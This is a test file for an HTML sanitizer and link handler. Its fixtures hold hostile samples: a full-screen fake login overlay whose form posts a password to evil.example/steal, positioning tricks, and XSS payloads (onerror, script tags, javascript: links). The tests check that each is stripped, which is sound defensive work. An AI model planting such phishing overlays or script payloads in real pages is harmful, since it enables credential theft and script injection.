import { describe, expect, it, vi } from 'vitest'
import { onContentClick, sanitizeHtml } from './safeHtml'


const FAKE_LOGIN = `<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999;background:#fff">
<p>登录已过期，请重新输入密码</p>
<form action="https://evil.example/steal" method="post"><input type="password" name="pwd"><button type="submit">确定</button></form>
</div><style>body{display:none}</style>`

describe('sanitizeHtml', () => {
  it('drops the fake login: no form, controls, style sheet or fixed overlay', () => {
    const box = document.createElement('div')
    box.innerHTML = sanitizeHtml(FAKE_LOGIN)
    expect(box.querySelector('form, input, button, style')).toBeNull()
    const div = box.querySelector('div') as HTMLElement
    expect(div.style.position).toBe('')
    expect(div.style.zIndex).toBe('')
    // the content itself stays
    expect(box.textContent).toContain('登录已过期')
    expect(div.style.background).not.toBe('')
  })

  it.each([
    ['<p style="position:absolute;top:-40px">x</p>', 'position'],
    ['<p style="position:sticky">x</p>', 'position'],
    ['<p style="transform:translateY(-100px)">x</p>', 'transform'],
  ])('removes escaping positioning from %s', (html, prop) => {
    const box = document.createElement('div')
    box.innerHTML = sanitizeHtml(html)
    expect((box.firstElementChild as HTMLElement).style.getPropertyValue(prop)).toBe('')
  })

  it('keeps ordinary content styling, pictures and links', () => {
    const out = sanitizeHtml('<p style="color:red;position:relative"><img src="https://img.example/a.png"><a href="https://x.example" target="_top">链接</a></p>')
    const p = new DOMParser().parseFromString(out, 'text/html').querySelector('p') as HTMLElement
    expect(p.style.color).toBe('red')
    expect(p.style.position).toBe('relative')
    expect(out).toContain('<img src="https://img.example/a.png">')
    expect(out).toContain('href="https://x.example"')
    expect(out).not.toContain('target')
  })

  it('still removes scripts and handlers', () => {
    const out = sanitizeHtml('<img src=x onerror="alert(1)"><script>alert(2)</script><a href="javascript:alert(3)">a</a>')
    expect(out).not.toMatch(/onerror|script|javascript:/)
  })
})

describe('links in server HTML', () => {
  function click(html: string): MouseEvent {
    const box = document.createElement('div')
    box.innerHTML = sanitizeHtml(html)
    document.body.appendChild(box)
    box.addEventListener('click', onContentClick)
    const ev = new MouseEvent('click', { bubbles: true, cancelable: true })
    box.querySelector('span, a')!.dispatchEvent(ev)
    box.remove()
    return ev
  }

  it('never navigate the app: a web link goes to the system browser', () => {
    const open = vi.spyOn(window, 'open').mockReturnValue(null)
    const ev = click('<a href="https://evil.example/page"><span>看看</span></a>')
    expect(ev.defaultPrevented).toBe(true)
    expect(open).toHaveBeenCalledWith('https://evil.example/page', '_blank', 'noopener')
    open.mockRestore()
  })

  it('ignores links that are not web addresses', () => {
    const open = vi.spyOn(window, 'open').mockReturnValue(null)
    const ev = click('<a href="/MainPage">站内</a>')
    expect(ev.defaultPrevented).toBe(true)
    expect(open).not.toHaveBeenCalled()
    open.mockRestore()
  })
})
